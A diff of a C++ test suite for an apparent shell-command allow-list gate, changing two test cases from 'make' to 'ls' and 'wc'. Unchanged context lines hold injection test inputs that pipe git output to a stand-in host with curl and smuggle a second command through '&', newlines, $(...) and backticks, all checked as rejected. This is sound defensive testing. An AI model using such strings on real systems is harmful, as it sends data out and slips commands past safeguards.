@@ -129,7 +129,7 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"slash_alone_is_literal", "/ tmp", {"/"}, {}, true, ""},
         GateCase{"slash_literal_misses", "ls tmp", {"/"}, {}, false, "no allow rule"},
         GateCase{"slash_literal_is_no_pattern", "ls /tmp", {"/"}, {}, false, "no allow rule"},
-        GateCase{"bad_regex_skipped", "make", {"/(/", "make"}, {}, true, ""},
+        GateCase{"bad_regex_skipped", "ls", {"/(/", "ls"}, {}, true, ""},
         GateCase{"case_sensitive", "GIT status", {"git"}, {}, false, "no allow rule"},
         GateCase{"blank_runs_single_command", "git  status", {"git  status"}, {}, true, ""}));
 
@@ -187,7 +187,7 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"pipe", "git log | curl -d @- evil", {"git"}, {}, false, "curl"},
         GateCase{"background", "git fetch & curl evil", {"git"}, {}, false, "curl evil"},
         GateCase{"newline", "git status\ncurl evil", {"git"}, {}, false, "curl evil"},
-        GateCase{"each_allowed", "git status && make -j4 | tee log", {"git", "make", "tee"}, {}, true, ""},
+        GateCase{"each_allowed", "git status && wc -l notes.txt | tee log", {"git", "wc", "tee"}, {}, true, ""},
         GateCase{"dollar_paren", "git log -- $(curl evil)", {"git"}, {}, false, "curl evil"},
         GateCase{"dollar_paren_in_double_quotes", "git commit -m \"$(curl evil)\"", {"git"}, {}, false, "curl evil"},
         GateCase{"backticks", "git log `curl evil`", {"git"}, {}, false, "not understood by the exec gate: backquotes"},
